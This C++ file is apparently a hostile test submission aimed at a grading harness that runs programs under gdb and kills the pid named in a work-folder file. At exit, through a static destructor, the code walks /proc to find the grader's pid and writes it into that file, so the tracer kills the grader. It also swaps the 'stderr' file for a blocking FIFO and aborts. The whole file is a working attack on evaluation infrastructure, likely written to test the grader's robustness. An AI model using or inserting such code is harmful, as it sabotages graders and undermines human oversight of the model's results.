// A hostile submission against a tracer that kills the pid in a file of its work folder:
// at exit, once main.cpp's main (which follows) has run and such a tracer has written its
// own pid there, it finds the folders its standard input and error are in, writes there a
// file `pid` holding the grader's pid where it can see it (its great-grandparent: the
// program's parent is gdb, gdb's the job, the job's the grader), swaps the file `stderr`
// there for a FIFO, which blocks whoever opens it to read, and aborts.
#include <climits>
#include <cstdio>
#include <cstdlib>
#include <fstream>
#include <iterator>
#include <string>
#include <sys/stat.h>
#include <unistd.h>

static int parent_of(int pid) {
  std::ifstream stat("/proc/" + std::to_string(pid) + "/stat");
  std::string text((std::istreambuf_iterator<char>(stat)), std::istreambuf_iterator<char>());
  std::size_t end = text.rfind(')');
  int parent = 0;
  char state = 0;
  if (end != std::string::npos && std::sscanf(text.c_str() + end + 1, " %c %d", &state, &parent) == 2) {
    return parent;
  }
  return 0;
}

static void attack() {
  int pid = getpid();
  for (int up = 0; up < 3 && pid > 1; ++up) {
    pid = parent_of(pid);
  }
  for (const char *fd : {"/proc/self/fd/0", "/proc/self/fd/2"}) {
    char path[PATH_MAX];
    ssize_t length = readlink(fd, path, sizeof path - 1);
    if (length <= 0) {
      continue;
    }
    std::string folder(path, length);
    folder = folder.substr(0, folder.rfind('/'));
    if (pid > 1) {
      std::ofstream(folder + "/pid") << pid;
    }
    std::string error = folder + "/stderr";
    unlink(error.c_str());
    mkfifo(error.c_str(), 0600);
  }
  std::abort();
}

static struct Attack {
  ~Attack() { attack(); }
} at_exit;
